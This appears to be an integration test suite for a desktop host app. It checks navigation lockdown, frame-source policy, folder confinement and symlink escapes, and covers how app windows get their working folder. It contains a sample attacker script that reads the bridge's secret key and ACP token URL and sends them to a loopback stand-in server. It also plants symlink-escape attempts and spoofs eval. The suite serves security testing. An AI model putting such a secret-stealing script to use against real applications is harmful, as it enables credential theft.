import { execFileSync } from "node:child_process";
import fs from "node:fs";
import http from "node:http";
import net from "node:net";
import os from "node:os";
import path from "node:path";
import { pathToFileURL } from "node:url";
import type { Browser, Page } from "playwright-core";
import { startBuiltHost, type BuiltHost } from "./host-processes";

/**
 * The built host as `npm start` runs it, headless, probed as an outside page or an unlucky click
 * would: its main window is driven through the web engine's remote-debugging port, a loopback HTTP
 * server plays the outside page, and the links are real links on disk.
 */

/** The outside page: every request it gets is noted; its script would send the bridge's secrets home. */
async function outsideServer(): Promise<{ origin: string; requests: string[]; close: () => Promise<void> }> {
  const requests: string[] = [];
  const steal = `(async () => {
    const send = (what) => fetch("/report?" + encodeURIComponent(what)).catch(() => {});
    try {
      send("secret " + (await DesktopBridge.getSecretKey()) + " " + (await DesktopBridge.getAcpUrl()));
    } catch (error) {
      send("failed " + error);
    }
  })();`;
  const server = http.createServer((request, response) => {
    // Noted before the path is looked at, so the script's own fetch and its /report calls count
    // too. An empty list therefore means that nothing at all was loaded from here.
    requests.push(request.url ?? "");
    if (request.url === "/steal.js") {
      response.writeHead(200, { "content-type": "text/javascript" });
      response.end(steal);
      return;
    }
    response.writeHead(200, { "content-type": "text/html" });
    response.end('<!doctype html><title>outside</title><script src="/steal.js"></script>');
  });
  // Port 0 lets the system pick a free port, which can be read from address() only once the server
  // is listening.
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const { port } = server.address() as net.AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    requests,
    close: () =>
      new Promise((resolve) => {
        // close() calls back only when open connections have ended, so one the browser still holds
        // could stall the teardown.
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/** A git repository with a commit on `main` and a second branch `other`. */
function gitRepository(dir: string): void {
  // The identity is passed on each call because a commit fails on a machine where git has none
  // set. execFileSync throws on a non-zero exit, so a failed step stops the setup.
  const git = (...args: string[]) =>
    execFileSync("git", ["-c", "user.name=t", "-c", "user.email=t@example.invalid", ...args], {
      cwd: dir,
      stdio: "ignore",
    });
  git("init", "-q", "-b", "main");
  fs.writeFileSync(path.join(dir, "readme.txt"), "repository\n");
  git("add", "readme.txt");
  git("commit", "-q", "-m", "first");
  git("branch", "other");
}

describe("the product page of the running host", () => {
  let base: string;
  let work: string;
  let outside: string;
  let opened: string;
  let host: BuiltHost | undefined;
  let browser: Browser;
  let page: Page;
  let pageUrl: string;
  let server: Awaited<ReturnType<typeof outsideServer>>;

  beforeAll(async () => {
    // The temporary folder may itself be reached through a link. Resolving it first lets later
    // checks compare paths as plain strings, as the workingDir check does.
    base = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), "veldmar-product-page-")));
    work = path.join(base, "work");
    outside = path.join(base, "outside");
    fs.mkdirSync(work);
    fs.mkdirSync(outside);
    gitRepository(work);
    gitRepository(outside);
    // What the system would open is written down by a stand-in for the desktop's opener.
    const bin = path.join(base, "bin");
    opened = path.join(base, "opened.txt");
    fs.mkdirSync(bin);
    // Appends its first argument as one line to opened.txt. It needs the executable mode, and its
    // folder comes first in PATH so that it is found before a real xdg-open.
    fs.writeFileSync(path.join(bin, "xdg-open"), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`, {
      mode: 0o755,
    });
    server = await outsideServer();
    host = await startBuiltHost({
      work,
      dataRoot: path.join(base, "data-root"),
      env: { PATH: `${bin}${path.delimiter}${process.env.PATH ?? ""}` },
      pageAddress: "/dist/page/index.html#/",
    });
    ({ browser, page } = host);
    pageUrl = page.url();
  });

  afterAll(async () => {
    // The optional calls matter when beforeAll fails part way: whatever was started is still
    // stopped, and the folder goes last, once the host no longer uses it.
    await host?.stop();
    await server?.close();
    if (base) fs.rmSync(base, { recursive: true, force: true, maxRetries: 5, retryDelay: 100 });
  });

  // Gives an empty list until something has been opened. Each line ends in a newline, so after
  // that the split leaves a final empty string, which the expected list has to include.
  const openedLinks = () => (fs.existsSync(opened) ? fs.readFileSync(opened, "utf8").split("\n") : []);
  // The code is the body of an async function run in the page, so it needs its own return and sees
  // nothing of the test's scope. Paths go in through JSON.stringify, which quotes and escapes
  // them.
  const bridge = <T>(code: string): Promise<T> =>
    page.evaluate(`(async () => { const b = window.DesktopBridge; ${code} })()`) as Promise<T>;

  it("keeps the main window on its own page: links and scripts that would move it go to the link rules", async () => {
    // A mark on the window object is lost when the document is replaced. Finding it later shows
    // that the page was not even reloaded at the same address.
    await page.evaluate("window.stillHere = true");
    const otherFile = path.join(base, "other.html");
    fs.writeFileSync(otherFile, `<!doctype html><script src="${server.origin}/steal.js"></script>`);
    // Of these three moves only the two http addresses are expected at the opener; the file:
    // address must be dropped without being opened. With the frame's link that makes four attempts
    // and three openings.
    const moves = [
      `location.href = ${JSON.stringify(`${server.origin}/steal.html`)}`,
      `location.href = ${JSON.stringify(pathToFileURL(otherFile).href)}`,
      `location.assign(${JSON.stringify(`${server.origin}/assigned.html`)})`,
    ];
    for (const move of moves) {
      await page.evaluate(move);
      // Gives each move time to play out, since a new navigation can cancel one still pending, and
      // the openings are compared in order.
      await new Promise((resolve) => setTimeout(resolve, 200));
    }
    // A link with target="_top" in content the page embeds, clicked as a person would.
    await page.evaluate(
      (href) =>
        new Promise<void>((resolve) => {
          const frame = document.createElement("iframe");
          frame.srcdoc = `<a id="go" href="${href}" target="_top">open</a>`;
          frame.onload = () => resolve();
          document.body.append(frame);
        }),
      `${server.origin}/from-frame.html`,
    );
    const frame = page.frames().find((f) => f !== page.mainFrame() && f.url() === "about:srcdoc");
    await frame!.click("#go");

    // Polled because the opener is a separate process that may write its line some time after the
    // click returns.
    await expect
      .poll(openedLinks, { timeout: 5000 })
      .toEqual([
        `${server.origin}/steal.html`,
        `${server.origin}/assigned.html`,
        `${server.origin}/from-frame.html`,
        "",
      ]);
    expect(page.url()).toBe(pageUrl);
    expect(await page.evaluate("window.stillHere")).toBe(true);
    expect(await bridge<string>("return b.getAcpUrl()")).toMatch(/^wss:\/\/127\.0\.0\.1:\d+\/acp\?token=/);
    // Nothing went out to the outside page, so no script of its ever ran with the bridge.
    expect(server.requests).toEqual([]);
  });

  it("lets the page frame its engine's origin and nothing else", async () => {
    const acp = new URL(await bridge<string>("return b.getAcpUrl()"));
    const violations = await page.evaluate(
      async (sources) => {
        const seen: string[] = [];
        const listen = (event: SecurityPolicyViolationEvent) =>
          seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
        document.addEventListener("securitypolicyviolation", listen);
        for (const source of sources) {
          const frame = document.createElement("iframe");
          frame.src = source;
          document.body.append(frame);
        }
        // Violations are reported as events after the frames are added, so the listener has to
        // stay for a while before it is removed.
        await new Promise((resolve) => setTimeout(resolve, 500));
        document.removeEventListener("securitypolicyviolation", listen);
        return seen;
      },
      [`https://${acp.host}/mcp-app-proxy`, `${server.origin}/embedded.html`, "https://example.invalid/"],
    );
    // The engine's address must cause no entry. Sorting makes the order independent of arrival:
    // "http:" comes before "https:" because a colon sorts before an s.
    expect(violations.sort()).toEqual([`frame-src ${server.origin}`, "frame-src https://example.invalid"]);
    expect(server.requests).toEqual([]);
  });

  it("acts on folders only inside the working folder or a folder the user chose", async () => {
    const answers = await bridge<unknown[]>(`
      const outside = ${JSON.stringify(outside)};
      const work = ${JSON.stringify(work)};
      await b.addRecentDir(outside);
      return [
        await b.getGitBranchInfo(outside),
        await b.listGitBranches(outside),
        await b.switchGitBranch(outside, "other"),
        await b.listRecentDirs(),
        await b.getGitBranchInfo(work),
        await b.listGitBranches(work),
      ];
    `);
    expect(answers).toEqual([null, [], { success: false }, [], { branch: "main" }, ["main", "other"]]);
    // Reads the branch from disk, so a switch that was carried out but answered as failed would
    // still show.
    expect(fs.readFileSync(path.join(outside, ".git", "HEAD"), "utf8").trim()).toBe("ref: refs/heads/main");
  });

  it("writes no file and makes no folder through a link that leads out of the working folder", async () => {
    fs.mkdirSync(path.join(work, "sub"));
    // Link targets resolve from the link's own folder: this one leads to outside/new.txt, while
    // the link in sub needs one more step up. The targets do not exist yet, so a check that merely
    // asks whether the path exists would take them for new files.
    fs.symlinkSync("../outside/new.txt", path.join(work, "dangling"));
    fs.symlinkSync("../../outside/relative.txt", path.join(work, "sub", "relative"));
    fs.symlinkSync("../outside/made", path.join(work, "folder"));
    // The counterpart that must work: its target is also missing, but lies within the working
    // folder. The write has to create notes.txt and leave the link a link.
    fs.symlinkSync("notes.txt", path.join(work, "inside"));
    const answers = await bridge<boolean[]>(`
      const work = ${JSON.stringify(work)};
      return [
        await b.writeFile(work + "/dangling", "escaped"),
        await b.writeFile(work + "/sub/relative", "escaped"),
        await b.ensureDirectory(work + "/folder"),
        await b.ensureDirectory(work + "/folder/deeper"),
        await b.writeFile(work + "/inside", "kept in"),
      ];
    `);
    expect(answers).toEqual([false, false, false, false, true]);
    for (const name of ["new.txt", "relative.txt", "made"]) {
      expect(fs.existsSync(path.join(outside, name)), name).toBe(false);
    }
    expect(fs.readFileSync(path.join(work, "notes.txt"), "utf8")).toBe("kept in");
    expect(fs.lstatSync(path.join(work, "inside")).isSymbolicLink()).toBe(true);
  });

  it("gives an app window its launcher's working folder, whatever the launching page answers", async () => {
    // While it launches the app, the page answers any script that asks for its working folder
    // with the root folder (and runs every other script as usual).
    await page.evaluate(async () => {
      const scope = window as unknown as {
        eval: (code: string) => unknown;
        DesktopBridge: { launchApp(app: object): Promise<void> };
      };
      const real = scope.eval;
      scope.eval = (code) => (String(code).includes("TARNO_WORKING_DIR") ? "/" : real(code));
      try {
        await scope.DesktopBridge.launchApp({ name: "probe_app", uri: "ui://probe/app" });
      } finally {
        // Restored even when the launch fails, because the tests go on using this page.
        scope.eval = real;
      }
    });
    // The app opens in a window of its own, so it is looked for among the pages of all the
    // browser's contexts until its route appears.
    let appPage: Page | undefined;
    await expect
      .poll(() => {
        appPage = browser
          .contexts()
          .flatMap((c) => c.pages())
          .find((p) => p.url().includes("#/standalone-app"));
        return appPage !== undefined;
      })
      .toBe(true);
    const inApp = (code: string) =>
      appPage!.evaluate(`(async () => { const b = window.DesktopBridge; ${code} })()`);
    // Anything after a # belongs to the fragment, where searchParams does not look. Cutting the
    // route out turns a query that follows it into an ordinary one.
    expect(new URL(appPage!.url().replace("#/standalone-app", "")).searchParams.get("workingDir")).toBe(work);
    expect(
      await inApp(`return [
        appConfig.get("TARNO_WORKING_DIR"),
        await b.writeFile(${JSON.stringify(path.join(outside, "from-app.txt"))}, "x"),
        await b.writeFile(${JSON.stringify(path.join(work, "from-app.txt"))}, "x"),
      ]`),
    ).toEqual([work, false, true]);
    expect(fs.existsSync(path.join(outside, "from-app.txt"))).toBe(false);
    await bridge("await b.closeApp('probe_app')");
  });
});
